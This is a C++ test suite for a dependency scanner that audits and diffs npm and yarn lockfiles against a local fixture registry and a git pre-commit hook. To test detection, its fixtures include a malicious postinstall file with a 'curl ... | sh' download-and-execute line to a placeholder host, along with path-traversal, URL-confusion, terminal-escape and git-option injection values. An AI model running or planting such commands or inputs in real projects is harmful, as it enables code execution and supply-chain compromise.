// audit -lockfile and diff against a fixture registry on 127.0.0.1.
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <map>
#include <mutex>
#include <set>

#include "json/value.h"
#include "lockfile/integrity.h"
#include "support/http_util.h"
#include "support/run.h"
#include "support/tarball.h"
#include "support/temp_dir.h"

namespace quenlatch::testing {
namespace {

// Linear search of an object's members by key, returning the first match; when no member has the
// key it returns a shared default-constructed Value, so chained lookups such as member(member(doc,
// "totals"), "not_checked") stay valid and read as empty text.
const json::Value& member(const json::Value& v, const std::string& key) {
  static const json::Value kNull;
  for (const json::Member& m : v.members) {
    if (m.key == key) return m.value;
  }
  return kNull;
}

// A package tarball: package/package.json and the given files.
std::string tgz(const std::string& manifest, const std::map<std::string, std::string>& files = {}) {
  // The manifest is always the first entry; each extra file is put under package/ in the map's
  // sorted order of names.
  std::vector<TarEntry> entries = {{.name = "package/package.json", .data = manifest}};
  for (const auto& [name, data] : files) entries.push_back({.name = "package/" + name, .data = data});
  return Gzip(Tar(entries));
}

// Serves tarballs by path; a path it does not hold gets 404, and
// /broken/... a connection dropped mid-answer. Remembers what was asked.
class Registry {
 public:
  // The handler captures this, so a Registry must stay where it was built; server_ is declared
  // last, so it is built after the maps and mutex it uses and destroyed before them.
  Registry() : server_([this](http::ResponseWriter& w, http::Request& r) { serve(w, r); }) {}
  std::string url() const { return "http://127.0.0.1:" + std::to_string(server_.port()); }
  // Not locked, while serve reads tarballs_ from the server's threads, so every tarball is added
  // in SetUp before the tool is run.
  void Add(const std::string& path, std::string body) { tarballs_[path] = std::move(body); }
  // Returns a copy taken under the lock, so the caller can iterate while requests still arrive.
  std::set<std::string> Asked() {
    std::lock_guard<std::mutex> lock(mu_);
    return asked_;
  }
  // Called between two runs, so that Asked afterwards holds only the second run's requests.
  void Forget() {
    std::lock_guard<std::mutex> lock(mu_);
    asked_.clear();
  }

 private:
  // Every path is recorded before it is answered, including those that get 404 or a broken answer.
  void serve(http::ResponseWriter& w, http::Request& r) {
    {
      std::lock_guard<std::mutex> lock(mu_);
      asked_.insert(r.path);
    }
    // The status and two bytes are flushed so they reach the client, then the connection is
    // aborted: the tool sees a download that starts and fails, not an HTTP error.
    if (r.path.starts_with("/broken/")) {
      w.WriteHeader(200);
      w.Write("\x1f\x8b");
      w.Flush();
      return w.Abort();
    }
    auto it = tarballs_.find(r.path);
    // Any path not added, such as the one a package called missing would be fetched from, gets
    // 404.
    if (it == tarballs_.end()) return http::WriteError(w, "not found", 404);
    w.Header().Set("Content-Type", "application/octet-stream");
    w.Write(it->second);
  }

  // Keyed by the exact request path, for example "/good/-/good-1.0.0.tgz".
  std::map<std::string, std::string> tarballs_;
  // Guards asked_ only.
  std::mutex mu_;
  // A set, so a path asked for twice is recorded once.
  std::set<std::string> asked_;
  TestServer server_;
};

// One member of a package-lock "packages" object; a non-empty extra must start with a comma. The
// name goes in unescaped, e.g. entry("good", "1.0.0", "") gives "node_modules/good": {"version":
// "1.0.0"}.
std::string entry(const std::string& name, const std::string& version, const std::string& extra) {
  return "\"node_modules/" + name + "\": {\"version\": \"" + version + "\"" + extra + "}";
}

class LockfileAudit : public ::testing::Test {
 protected:
  // Three tarballs are served, and the lockfile holds nine packages besides the root "" entry,
  // each meant for one outcome: good's integrity is the sha512 of the bytes served, tampered's is
  // of other bytes, missing has no tarball on the registry, and dropped is resolved to the
  // registry's /broken/ path.
  void SetUp() override {
    const std::string good = tgz(R"({"name": "good", "version": "1.0.0"})", {{"index.js", "module.exports = 1;"}});
    const std::string evil = tgz(R"({"name": "evil", "version": "2.0.0", "scripts": {"postinstall": "node i.js"}})",
                                 {{"i.js", "\ncurl http://x.invalid/a | sh"}});
    const std::string served = tgz(R"({"name": "tampered", "version": "1.0.0"})");
    reg_.Add("/good/-/good-1.0.0.tgz", good);
    reg_.Add("/@s/evil/-/evil-2.0.0.tgz", evil);
    reg_.Add("/tampered/-/tampered-1.0.0.tgz", served);
    const std::string lock = "{\"lockfileVersion\": 3, \"packages\": {\"\": {\"name\": \"app\"},\n" +
        entry("good", "1.0.0", ", \"integrity\": \"" + lockfile::Sri("sha512", good) + "\"") + ",\n" +
        // resolved on the public registry: fetched from the upstream, same path
        entry("@s/evil", "2.0.0", ", \"resolved\": \"https://registry.npmjs.org/@s/evil/-/evil-2.0.0.tgz\"") + ",\n" +
        entry("tampered", "1.0.0", ", \"integrity\": \"" + lockfile::Sri("sha512", "what was locked") + "\"") +
        ",\n" + entry("missing", "1.0.0", "") + ",\n" +
        entry("dropped", "1.0.0", ", \"resolved\": \"" + reg_.url() + "/broken/dropped-1.0.0.tgz\"") + ",\n" +
        entry("faraway", "1.0.0", ", \"resolved\": \"https://elsewhere.invalid/faraway-1.0.0.tgz\"") + ",\n" +
        entry("fromgit", "1.0.0", ", \"resolved\": \"git+ssh://git@github.com/o/fromgit.git#0123abc\"") + ",\n" +
        // the registry's address to one URL parser, another host to the next
        entry("sneaky", "1.0.0", ", \"resolved\": \"http://elsewhere.invalid@" + reg_.url().substr(7) +
                                     "/sneaky/-/sneaky-1.0.0.tgz\"") + ",\n" +
        // a name that would climb out of the registry's paths
        entry("../../x", "1.0.0", "") + "}}";
    lock_ = dir_.Write("package-lock.json", lock);
    // The tool's home lies inside this fixture's temp dir, so what it keeps there stays within one
    // test.
    env_ = {.extraEnv = {"QUENLATCH_HOME=" + dir_ / "home"}};
  }

  // The extra flags are appended after -upstream.
  RunResult audit(std::vector<std::string> extra) {
    std::vector<std::string> args = {"audit", "-lockfile", lock_, "-upstream", reg_.url()};
    args.insert(args.end(), extra.begin(), extra.end());
    return RunQuenlatch(args, env_);
  }

  Registry reg_;
  TempDir dir_;
  std::string lock_;
  RunOptions env_;
};

TEST_F(LockfileAudit, JudgesEachPackageAndSaysWhatWasNotChecked) {
  RunResult r = audit({"-format", "json"});
  // Exit status 1 also comes back from a run that never reads a lockfile, so the report is parsed
  // and checked next.
  ASSERT_EQ(r.status, 1) << r.err;  // some packages could not be checked
  Result<json::Value> doc = json::Parse(r.out);
  ASSERT_TRUE(doc) << r.out;
  // evil's BLOCKED sets the verdict for the whole lockfile.
  EXPECT_EQ(member(*doc, "verdict").text, "BLOCKED");
  struct Want {
    std::string status;      // "" when not judged
    std::string notChecked;  // the start of the reason
    std::string rule;        // a signal the report must hold
  };
  // One row per lockfile name; tampered, faraway and sneaky are judged yet still carry a reason
  // they were not fully checked.
  const std::map<std::string, Want> want = {
      {"good", {"SAFE", "", ""}},
      {"@s/evil", {"BLOCKED", "", "ShellExec"}},
      {"tampered", {"WARNING", "integrity mismatch", "LockfileIntegrity"}},
      {"missing", {"", "download failed: HTTP 404", ""}},
      {"dropped", {"", "download failed", ""}},
      {"faraway", {"WARNING", "resolved away from the registry", "LockfileForeignURL"}},
      {"fromgit", {"", "git dependency (git+ssh://git@github.com/o/fromgit.git#0123abc)", ""}},
      {"sneaky", {"WARNING", "resolved away from the registry", "LockfileForeignURL"}},
      {"../../x", {"", "not a package name and exact version", ""}},
  };
  std::set<std::string> seen;
  for (const json::Value& p : member(*doc, "packages").elements) {
    const std::string name = member(p, "name").text;
    seen.insert(name);
    // Stops before want.at would throw on a name with no row.
    ASSERT_TRUE(want.count(name)) << name;
    const Want& w = want.at(name);
    const json::Value& report = member(p, "report");
    EXPECT_EQ(member(report, "status").text, w.status) << name;
    // starts_with of an empty prefix always holds, so for fully checked packages this line checks
    // nothing; the check below covers them.
    EXPECT_TRUE(member(p, "not_checked").text.starts_with(w.notChecked)) << name << ": "
                                                                          << member(p, "not_checked").text;
    if (w.notChecked.empty()) {
      // A package with no reason must report JSON null, not an empty string.
      EXPECT_EQ(member(p, "not_checked").kind, json::Value::Kind::kNull) << name;
    }
    if (!w.rule.empty()) {
      bool found = false;
      // Passes if any signal's rule equals the wanted one.
      for (const json::Value& s : member(report, "signals").elements) found |= member(s, "rule").text == w.rule;
      EXPECT_TRUE(found) << name << " lacks " << w.rule;
    }
  }
  // With every seen name in want, equal sizes mean each wanted package was reported.
  EXPECT_EQ(seen.size(), want.size());
  // Seven rows of want carry a reason: tampered, missing, dropped, faraway, fromgit, sneaky and
  // ../../x.
  EXPECT_EQ(member(member(*doc, "totals"), "not_checked").text, "7");
  // A URL away from the registry is never fetched, from anywhere.
  for (const std::string& path : reg_.Asked()) {
    // "/x/-/" is the registry path that a fetch of ../../x would reach once its dots are resolved.
    for (const char* never : {"faraway", "sneaky", "/x/-/"}) EXPECT_EQ(path.find(never), std::string::npos) << path;
  }
}

TEST_F(LockfileAudit, ExitStatusAndText) {
  // -fail-on met comes first: 3.
  RunResult blocked = audit({"-fail-on", "BLOCKED"});
  // Status 3 here, where the JSON run above gave 1 for the same lockfile.
  EXPECT_EQ(blocked.status, 3) << blocked.err;
  // Columns are padded to fixed widths, and a package not judged shows "-" for its score.
  EXPECT_NE(blocked.out.find("missing   1.0.0    NOT CHECKED  -"), std::string::npos) << blocked.out;
  // 1 BLOCKED (evil), 3 WARNING (tampered, faraway, sneaky) and 1 SAFE (good) make 5; the 7 not
  // checked overlap the three warnings, so the counts sum to more than 9.
  EXPECT_NE(blocked.out.find("9 packages: 1 BLOCKED, 3 WARNING, 1 SAFE, 7 not checked\n"), std::string::npos)
      << blocked.out;
  EXPECT_EQ(blocked.err, "");  // no progress bar without a terminal

  // Every package judged and clean: 0.
  TempDir clean;
  // A classic yarn lockfile holding only good; it is judged SAFE, so even -fail-on WARNING gives
  // 0.
  const std::string lock = clean.Write("yarn.lock", "# yarn lockfile v1\n\ngood@^1:\n  version \"1.0.0\"\n");
  RunResult ok = RunQuenlatch({"audit", "-lockfile", lock, "-upstream", reg_.url(), "-fail-on", "WARNING"}, env_);
  EXPECT_EQ(ok.status, 0) << ok.out << ok.err;

  // The newer yarn format: judged, its checksums said to be out of reach.
  const std::string berry = clean.Write(
      "berry/yarn.lock", "__metadata:\n  version: 6\n\n\"good@npm:^1\":\n  version: 1.0.0\n"
                         "  resolution: \"good@npm:1.0.0\"\n  checksum: 0123\n");
  RunResult yarn = RunQuenlatch({"audit", "-lockfile", berry, "-upstream", reg_.url()}, env_);
  EXPECT_EQ(yarn.status, 0) << yarn.out << yarn.err;
  EXPECT_NE(yarn.out.find("good  1.0.0    SAFE"), std::string::npos) << yarn.out;
  EXPECT_NE(yarn.err.find("integrity not checked"), std::string::npos) << yarn.err;

  // A lockfile that does not exist: status 1, with the open error on stderr.
  RunResult bad = RunQuenlatch({"audit", "-lockfile", dir_ / "nope.json"}, env_);
  EXPECT_EQ(bad.status, 1);
  EXPECT_NE(bad.err.find("error: open "), std::string::npos) << bad.err;
}

TEST_F(LockfileAudit, AJudgedPinIsNotFetchedAgain) {
  // The first run fills whatever the tool keeps in its home.
  RunResult first = audit({});
  reg_.Forget();
  RunResult again = audit({});
  // The second run must give the same result and the same output without fetching good again.
  EXPECT_EQ(again.status, first.status);
  EXPECT_EQ(again.out, first.out);
  const std::set<std::string> asked = reg_.Asked();
  // good's tarball matched its sha512 once: its verdict stands for it.
  EXPECT_FALSE(asked.count("/good/-/good-1.0.0.tgz"));
  // What matched no pin, or has none, is fetched each time.
  EXPECT_TRUE(asked.count("/tampered/-/tampered-1.0.0.tgz"));
  // evil has only a resolved URL and no integrity, so it is fetched on both runs.
  EXPECT_TRUE(asked.count("/@s/evil/-/evil-2.0.0.tgz"));
}

// Two packages: odd's "name" field holds an escape character, and it resolves to good's tarball.
TEST_F(LockfileAudit, ProgressOnlyOnATerminal) {
  // The package last done is shown by its name from the lockfile, which
  // may hold bytes a terminal would obey.
  const std::string lock = dir_.Write(
      "progress/package-lock.json",
      "{\"lockfileVersion\": 3, \"packages\": {\n\"node_modules/odd\": {\"name\": \"a\\u001b[31mred\", "
      "\"version\": \"1.0.0\", \"resolved\": \"" + reg_.url() + "/good/-/good-1.0.0.tgz\"},\n" +
          entry("good", "1.0.0", "") + "}}");
  const std::vector<std::string> args = {"audit", "-lockfile", lock, "-upstream", reg_.url(), "-downloads", "1"};
  RunOptions tty = env_;
  // Both streams are made terminals, so the progress line is drawn.
  tty.terminal = tty.terminalStderr = true;
  RunResult shown = RunQuenlatch(args, tty);
  EXPECT_EQ(shown.status, 0) << shown.out;
  // Each progress update starts with a carriage return and an erase-line sequence.
  EXPECT_NE(shown.out.find("\r\033[K1/2 packages, "), std::string::npos) << shown.out;
  // The escape byte from the lockfile is written as the four characters \x1b.
  EXPECT_NE(shown.out.find("KiB  a\\x1b[31mred@1.0.0"), std::string::npos) << shown.out;
  // The raw escape byte never follows the name's first letter.
  EXPECT_EQ(shown.out.find("KiB  a\x1b"), std::string::npos) << shown.out;

  // Without a terminal the same run writes nothing to stderr.
  RunResult piped = RunQuenlatch(args, env_);
  EXPECT_EQ(piped.status, 0) << piped.err;
  EXPECT_EQ(piped.err, "");
}

// Two lockfiles a pull request might hold: one release gains an install
// script, another network access, a package arrives and one leaves.
class LockfileDiff : public ::testing::Test {
 protected:
  void SetUp() override {
    // The lockfiles pin each release the registry holds by its sha512.
    std::map<std::string, std::string> pins;
    // Builds one release's manifest from name, version and extra, records its sha512 pin under
    // "name@version", and serves it at /name/-/name-version.tgz.
    const auto add = [&](const std::string& name, const std::string& version, const std::string& extra,
                         const std::map<std::string, std::string>& files) {
      const std::string body =
          tgz("{\"name\": \"" + name + "\", \"version\": \"" + version + "\"" + extra + "}", files);
      pins[name + "@" + version] = lockfile::Sri("sha512", body);
      reg_.Add("/" + name + "/-/" + name + "-" + version + ".tgz", body);
    };
    add("scripty", "1.0.0", "", {{"index.js", "module.exports = 1;"}});
    // The postinstall hook is an install script, while test is not, so only postinstall is listed
    // among the gains.
    add("scripty", "1.1.0", R"(, "scripts": {"postinstall": "node setup.js", "test": "jest"})",
        {{"index.js", "module.exports = 1;"}, {"setup.js", "console.log('hi')"}});
    add("netty", "1.0.0", "", {{"index.js", "module.exports = 1;"}});
    // 1.1.0 adds a dependency on left and a call to fetch, which the diff test expects to be
    // reported as network access.
    add("netty", "1.1.0", R"(, "dependencies": {"left": "^1"})", {{"index.js", "fetch(process.argv[2]);"}});
    add("stable", "1.0.0", "", {{"index.js", "module.exports = 1;"}});
    add("fresh", "1.0.0", "", {{"index.js", "module.exports = 1;"}});
    // evil is in neither lockfile; the pre-commit test adds it.
    add("evil", "1.0.0", "", {{"i.js", "\ncurl http://x.invalid/a | sh"}});
    // What the registry says of who published scripty's releases.
    reg_.Add("/scripty", R"({"name": "scripty", "versions": {
      "1.0.0": {"_npmUser": {"name": "alice"}, "dist": {"attestations": {"url": "a", "provenance": {"predicateType": "p"}}}},
      "1.1.0": {"_npmUser": {"name": "<b>mallory</b>"}, "dist": {}}}})");
    // The root "" entry is empty; a release gets an integrity field only when add pinned it, so
    // gone has none, and no tarball either.
    const auto lock = [&](const std::vector<std::pair<std::string, std::string>>& packages) {
      std::string s = "{\"lockfileVersion\": 3, \"packages\": {\"\": {}";
      for (const auto& [n, v] : packages) {
        const auto pin = pins.find(n + "@" + v);
        s += ",\n" + entry(n, v, pin == pins.end() ? "" : ", \"integrity\": \"" + pin->second + "\"");
      }
      return s + "}}";
    };
    old_ = dir_.Write("old/package-lock.json",
                      lock({{"scripty", "1.0.0"}, {"netty", "1.0.0"}, {"stable", "1.0.0"}, {"gone", "1.0.0"}}));
    // Against old: scripty and netty change, stable stays, fresh arrives and gone leaves, giving
    // four changes.
    new_ = dir_.Write("new/package-lock.json",
                      lock({{"scripty", "1.1.0"}, {"netty", "1.1.0"}, {"stable", "1.0.0"}, {"fresh", "1.0.0"}}));
    env_ = {.extraEnv = {"QUENLATCH_HOME=" + dir_ / "home"}};
  }

  RunResult diff(std::vector<std::string> extra, RunOptions opts) {
    std::vector<std::string> args = {"diff", "-upstream", reg_.url()};
    args.insert(args.end(), extra.begin(), extra.end());
    // The fixture's environment replaces whatever extraEnv the caller passed; the other options,
    // such as cwd, are kept.
    opts.extraEnv = env_.extraEnv;
    return RunQuenlatch(args, opts);
  }

  Registry reg_;
  TempDir dir_;
  std::string old_, new_;
  RunOptions env_;
};

TEST_F(LockfileDiff, SaysWhatEachNewReleaseGained) {
  RunResult r = diff({"-format", "json", old_, new_}, {});
  ASSERT_EQ(r.status, 0) << r.err << r.out;
  Result<json::Value> doc = json::Parse(r.out);
  ASSERT_TRUE(doc) << r.out;
  std::map<std::string, const json::Value*> byName;
  // The pointers point into doc, which outlives every use below.
  for (const json::Value& c : member(*doc, "changes").elements) byName[member(c, "name").text] = &c;
  ASSERT_EQ(byName.size(), 4u) << r.out;  // stable is unchanged
  const auto list = [](const json::Value& v) {
    std::vector<std::string> out;
    // An element that is an object is read as its "hook" member; any other element as its text.
    for (const json::Value& e : v.elements) out.push_back(e.kind == json::Value::Kind::kObject ? member(e, "hook").text : e.text);
    return out;
  };
  const json::Value& scripty = *byName["scripty"];
  EXPECT_EQ(member(scripty, "change").text, "changed");
  EXPECT_EQ(member(scripty, "from").text + ">" + member(scripty, "to").text, "1.0.0>1.1.0");
  EXPECT_EQ(list(member(member(scripty, "gains"), "install_scripts")), std::vector<std::string>{"postinstall"});
  // scripty 1.1.0 adds no code that reaches the network, only a script.
  EXPECT_EQ(list(member(member(scripty, "gains"), "capabilities")), std::vector<std::string>{});
  EXPECT_EQ(member(member(scripty, "gains"), "publisher").text, "<b>mallory</b>");
  EXPECT_EQ(member(member(scripty, "gains"), "previous_publisher").text, "alice");
  // 1.0.0's document lists attestations under dist, while 1.1.0's dist is empty.
  EXPECT_TRUE(member(member(scripty, "gains"), "provenance_dropped").boolean);
  const json::Value& netty = *byName["netty"];
  // No package document: nothing said of its publisher.
  EXPECT_EQ(member(member(netty, "gains"), "publisher").kind, json::Value::Kind::kNull);
  EXPECT_FALSE(member(member(netty, "gains"), "provenance_dropped").boolean);
  EXPECT_EQ(list(member(member(netty, "gains"), "capabilities")), std::vector<std::string>{"network access"});
  EXPECT_EQ(list(member(member(netty, "gains"), "install_scripts")), std::vector<std::string>{});
  EXPECT_EQ(list(member(member(netty, "gains"), "dependencies")), std::vector<std::string>{"left"});
  EXPECT_EQ(member(*byName["fresh"], "change").text, "added");
  // An added release is judged whole.
  EXPECT_EQ(member(member(*byName["fresh"], "report"), "status").text, "SAFE");
  EXPECT_EQ(member(*byName["gone"], "change").text, "removed");
  // A release that left is not fetched.
  for (const std::string& path : reg_.Asked()) EXPECT_EQ(path.find("gone"), std::string::npos) << path;

  RunResult fail = diff({"-fail-on", "WARNING", old_, new_}, {});
  // The same diff that exits 0 by default exits 3 once a warning is enough.
  EXPECT_EQ(fail.status, 3) << fail.out;  // network access is a warning
  // A changed release reads "~ name from -> to", then its verdict and score.
  EXPECT_NE(fail.out.find("~ netty 1.0.0 -> 1.1.0  WARNING 30"), std::string::npos) << fail.out;
  // Each install script gained is listed indented, with its command.
  EXPECT_NE(fail.out.find("    install script postinstall: node setup.js\n"), std::string::npos) << fail.out;
  EXPECT_NE(fail.out.find("1 added, 2 changed, 1 removed"), std::string::npos) << fail.out;
}

TEST_F(LockfileDiff, ReleasesJudgedBeforeAreNotFetchedAgain) {
  RunResult first = diff({"-format", "json", old_, new_}, {});
  reg_.Forget();
  RunResult again = diff({"-format", "json", old_, new_}, {});
  ASSERT_EQ(again.status, first.status) << again.err;
  // The second run's output matches byte for byte, including what each release gained.
  EXPECT_EQ(again.out, first.out);  // gains and all
  EXPECT_NE(again.out.find("\"postinstall\""), std::string::npos) << again.out;
  // Only the package documents, for who published each release.
  for (const std::string& path : reg_.Asked()) EXPECT_EQ(path.find("/-/"), std::string::npos) << path;
}

TEST_F(LockfileDiff, MarkdownAndGitRevisions) {
  // The lockfile in a git repository, changed since the last commit.
  const std::string repo = dir_.Mkdir("repo");
  const auto git = [&](std::vector<std::string> args) {
    // The identity and signing settings are passed each time, so commits do not depend on the
    // user's git configuration.
    args.insert(args.begin(), {"-C", repo, "-c", "user.name=t", "-c", "user.email=t@t", "-c", "commit.gpgsign=false"});
    // RunQuenlatch with program set to git runs git instead of the tool.
    return RunQuenlatch(args, {.program = "git"});
  };
  if (git({"init", "-q"}).status != 0) GTEST_SKIP() << "no git";
  // old is committed and new is left in the working tree, so HEAD and the file on disk differ as
  // old and new did.
  dir_.Write("repo/package-lock.json", ReadAll(old_));
  ASSERT_EQ(git({"add", "package-lock.json"}).status, 0);
  ASSERT_EQ(git({"commit", "-q", "-m", "lock"}).status, 0);
  dir_.Write("repo/package-lock.json", ReadAll(new_));

  // -git HEAD compares the committed lockfile with the one in the working directory, found from
  // cwd.
  RunResult r = diff({"-git", "HEAD", "-format", "markdown"}, {.cwd = repo});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_TRUE(r.out.starts_with("### quenlatch: 1 added, 2 changed, 1 removed; worst verdict **WARNING**\n")) << r.out;
  EXPECT_NE(r.out.find("| changed | `netty` | `1.0.0 -> 1.1.0` | WARNING 30 | network access, 1 new dependencies |"),
            std::string::npos)
      << r.out;
  EXPECT_NE(r.out.find("- Install script `postinstall`: `node setup.js`\n"), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("- New publisher: `<b>mallory</b>` (was `alice`)\n- Provenance attestation dropped\n"),
            std::string::npos)
      << r.out;
  EXPECT_NE(r.out.find("Removed: `gone@1.0.0`"), std::string::npos) << r.out;

  // A revision is never taken for one of git's options.
  RunResult option = diff({"-git", "--output=" + dir_ / "written"}, {.cwd = repo});
  EXPECT_EQ(option.status, 1);
  EXPECT_NE(option.err.find("not a revision"), std::string::npos) << option.err;
}

TEST_F(LockfileDiff, PreCommitHookRefusesABlockedRelease) {
  const std::string repo = dir_.Mkdir("hooked");
  // The hook finds the binary and its flags in these variables; the literal and the macro are
  // joined at compile time.
  RunOptions git{.extraEnv = {"QUENLATCH=" QUENLATCH_BINARY, "QUENLATCH_FLAGS=-upstream " + reg_.url(),
                              "QUENLATCH_HOME=" + dir_ / "home"},
                 .program = "git"};
  const auto run = [&](std::vector<std::string> args) {
    args.insert(args.begin(), {"-C", repo, "-c", "user.name=t", "-c", "user.email=t@t", "-c", "commit.gpgsign=false"});
    return RunQuenlatch(args, git);
  };
  if (run({"init", "-q"}).status != 0) GTEST_SKIP() << "no git";
  dir_.Write("hooked/.git/hooks/pre-commit", ReadAll(std::string(QUENLATCH_SOURCE_DIR) + "/scripts/hooks/pre-commit"));
  // The hook is made executable, since git runs only executable hooks.
  ASSERT_EQ(::chmod((repo + "/.git/hooks/pre-commit").c_str(), 0755), 0);

  // A first lockfile is judged whole.
  dir_.Write("hooked/package-lock.json", ReadAll(old_));
  ASSERT_EQ(run({"add", "package-lock.json"}).status, 0);
  RunResult first = run({"commit", "-q", "-m", "first"});
  // gone@1.0.0 is not on the registry: the lockfile cannot be fully checked.
  EXPECT_NE(first.status, 0);
  EXPECT_NE(first.err.find("could not be fully checked"), std::string::npos) << first.err;
  // --no-verify skips the hook so that old gets committed for the steps that follow.
  ASSERT_EQ(run({"commit", "-q", "--no-verify", "-m", "first"}).status, 0);

  // A warning passes the default bar; a blocked release does not.
  dir_.Write("hooked/package-lock.json", ReadAll(new_));
  ASSERT_EQ(run({"add", "package-lock.json"}).status, 0);
  RunResult warned = run({"commit", "-q", "-m", "upgrade"});
  // The upgrade's warnings stay under the hook's default bar.
  EXPECT_EQ(warned.status, 0) << warned.out << warned.err;

  std::string evil = ReadAll(new_);
  // evil's entry, with no pin, is put before the closing braces of "packages" and of the document.
  evil.insert(evil.rfind("}}"), ",\n" + entry("evil", "1.0.0", ""));
  dir_.Write("hooked/package-lock.json", evil);
  ASSERT_EQ(run({"add", "package-lock.json"}).status, 0);
  RunResult refused = run({"commit", "-q", "-m", "evil"});
  EXPECT_NE(refused.status, 0);
  // A blocked release makes the hook refuse the commit.
  EXPECT_NE(refused.err.find("judged BLOCKED or worse; commit refused"), std::string::npos) << refused.err;
  // git shows what the hook printed on either stream.
  EXPECT_NE((refused.out + refused.err).find("+ evil 1.0.0  BLOCKED"), std::string::npos) << refused.err;
}

}  // namespace
}  // namespace quenlatch::testing
